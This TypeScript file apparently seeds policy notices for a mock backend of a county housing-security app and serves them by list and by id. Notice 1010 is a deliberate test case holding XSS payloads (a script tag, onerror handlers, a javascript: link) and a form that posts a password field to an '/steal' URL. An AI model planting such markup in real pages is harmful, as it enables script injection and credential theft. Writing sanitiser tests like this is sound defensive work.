// Policy notices ("bzxt/notify/"): the list, a criteria list query, and one
// notice with its HTML body.
import { str } from '../app/table';
import { scenePng } from '../png';
import type { Data, Notice } from '../state';
import { criteriaReply, parseCriteria } from './criteria';
import { forStaff, type FlowTable } from './table';

/** A notice whose body tries what a body must never do in the app. */
export const HOSTILE_NOTICE_ID = 1010;

/**
 * Draws a 320 by 180 PNG and inlines it as a data URI, so the notice body carries its own image
 * and needs no further request.
 */
function picture(text: string): string {
  return `data:image/png;base64,${scenePng(`policy-notice-${text}`, 320, 180).toString('base64')}`;
}

export function seedNotify(): Pick<Data, 'notices'> {
  const rows: [string, string, string, number][] = [
    ['关于做好2024年度住房保障资格年审工作的通知', '县住房和城乡建设局', '2024-05-10 09:30:00', 1],
    ['霁澜县公共租赁住房管理实施细则（修订）', '县人民政府办公室', '2024-04-22 15:00:00', 1],
    ['关于调整城镇住房保障家庭收入标准的通知', '县住房和城乡建设局', '2024-04-02 10:00:00', 1],
    ['五一劳动节放假安排', '局办公室', '2024-04-26 08:30:00', 2],
    ['住宅专项维修资金使用管理办法解读', '县住房和城乡建设局', '2024-03-18 14:20:00', 1],
    ['关于开展物业服务质量考评的通知', '县物业管理中心', '2024-03-05 09:00:00', 1],
    ['关于召开季度工作例会的通知', '局办公室', '2024-03-01 16:00:00', 2],
    ['老旧小区改造政策问答', '县住房和城乡建设局', '2024-02-20 11:10:00', 1],
  ];
  // Ids follow the row's position: the first row is 1001 and the eighth 1008. The notices pushed
  // below have the fixed ids 1009 and 1010, so a ninth row would clash with 1009, and a lookup by
  // id would find the row first.
  const notices: Notice[] = rows.map(([notifyTitle, notifyPosition, notifyDate, notifyType], i) => ({
    notifyId: 1001 + i,
    notifyTitle,
    notifyPosition,
    notifyDate,
    notifyType,
    notifyContent: `<p>${notifyTitle}</p><p>详见附件。</p>`,
  }));
  // The first of these has inline pictures and an outside link. The second puts markup in its
  // title as well as its body, and window.__noticeRan records which of its script, onerror handler
  // or link ran, so a test can tell them apart.
  notices.push(
    {
      notifyId: 1009,
      notifyTitle: '关于公布2024年度保障性住房建设计划的通知',
      notifyPosition: '县住房和城乡建设局',
      notifyDate: '2024-05-12 10:00:00',
      notifyType: 1,
      notifyContent:
        '<h3>一、建设目标</h3><p>2024年全县计划新开工保障性租赁住房<strong>1200</strong>套，基本建成800套。</p>' +
        `<p><img src="${picture('1200')}" alt="年度目标"></p>` +
        '<h3>二、工作要求</h3><p>各乡镇（街道）要落实用地和资金保障，按月报送进度。</p>' +
        `<p><img src="${picture('800')}" alt="基本建成"></p>` +
        '<p>计划全文见<a href="https://www.example.com/notice/2024-plan">县政府网站</a>。</p>',
    },
    {
      notifyId: HOSTILE_NOTICE_ID,
      notifyTitle: '<img src=x onerror=alert(1)>关于核查住房保障对象信息的通知',
      notifyPosition: '县住房保障中心',
      notifyDate: '2024-05-13 08:00:00',
      notifyType: 1,
      notifyContent:
        '<p>请各单位于5月20日前完成核查。</p>' +
        '<script>window.__noticeRan = "script"</script>' +
        '<img src="x" onerror="window.__noticeRan = \'onerror\'">' +
        '<a href="javascript:window.__noticeRan = \'link\'">核查表</a>' +
        '<iframe src="https://www.example.com/frame"></iframe>' +
        '<form action="https://www.example.com/steal"><input name="pw"><button>提交</button></form>' +
        '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">覆盖层</p>',
    },
  );
  return { notices };
}

/**
 * Both services read the same stored notices. List rows drop notifyContent, so a client gets the
 * HTML body only by asking for one notice by id.
 */
export function registerNotify(t: FlowTable): void {
  t.add(
    'bzxt/notify/com.quelm.bzxt.notify.notifyList.biz.ext',
    forStaff(({ state, fields }) => ({
      body: criteriaReply('xxgsNotifys', state.data.notices, parseCriteria(fields), ({ notifyContent: _c, ...n }) => ({ ...n })),
    })),
  );

  // One notice by its id; an unknown id gets an empty reply.
  t.add(
    'bzxt/notify/com.quelm.bzxt.notify.getUploadList.biz.ext',
    forStaff(({ state, fields }) => {
      // Stored ids are numbers and the field is text, so the id is compared as text: "1003"
      // matches 1003, but "01003" matches nothing.
      const n = state.data.notices.find((x) => String(x.notifyId) === str(fields, 'notifyId'));
      // The reply holds a copy, so changing it leaves the stored notice alone. With an unknown id,
      // notifyObj is absent rather than null.
      return { body: n ? { notifyObj: { ...n } } : {} };
    }),
  );
}
